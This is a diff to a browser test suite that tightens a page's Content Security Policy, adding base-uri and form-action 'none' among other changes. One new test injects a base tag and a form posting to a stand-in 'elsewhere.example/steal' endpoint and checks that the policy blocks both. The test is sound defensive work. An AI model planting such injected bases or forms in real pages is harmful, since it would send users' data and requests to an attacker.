@@ -49,11 +49,37 @@ describe("page shell", () => {
     expect(directives).toEqual({
       "default-src": ["'self'"],
       "connect-src": ["'self'", "ws://127.0.0.1:9", new URL(inject("nodeUrl")).origin],
-      "frame-src": ["https://metamask.github.io"],
+      "frame-src": ["https://metamask.github.io/metamask-onboarding/forwarder/"],
       "img-src": ["'self'", "data:"],
-      "style-src": ["'self'", "'unsafe-inline'"],
+      "style-src": ["'self'"],
       "script-src": ["'self'"],
+      "base-uri": ["'none'"],
+      "form-action": ["'none'"],
     });
+    await bridge.close();
+  });
+
+  it("keeps an injected base and form from sending the page or its fetches elsewhere", async () => {
+    const bridge = await openBridgePage(browser, inject("pageUrl"), { waitForStartup: false });
+    const { page } = bridge;
+    const pageUrl = page.url();
+    const outcome = await page.evaluate(async () => {
+      const violations: string[] = [];
+      document.addEventListener("securitypolicyviolation", (e) => violations.push(e.effectiveDirective), true);
+      const base = Object.assign(document.createElement("base"), { href: "https://elsewhere.example/" });
+      document.head.prepend(base);
+      const form = Object.assign(document.createElement("form"), {
+        method: "post",
+        action: "https://elsewhere.example/steal",
+      });
+      document.body.append(form);
+      form.submit();
+      await new Promise((resolve) => setTimeout(resolve, 300));
+      return { baseURI: document.baseURI, violations };
+    });
+    expect(outcome.baseURI).toBe(pageUrl);
+    expect(outcome.violations).toEqual(expect.arrayContaining(["base-uri", "form-action"]));
+    expect(page.url()).toBe(pageUrl);
     await bridge.close();
   });
 });
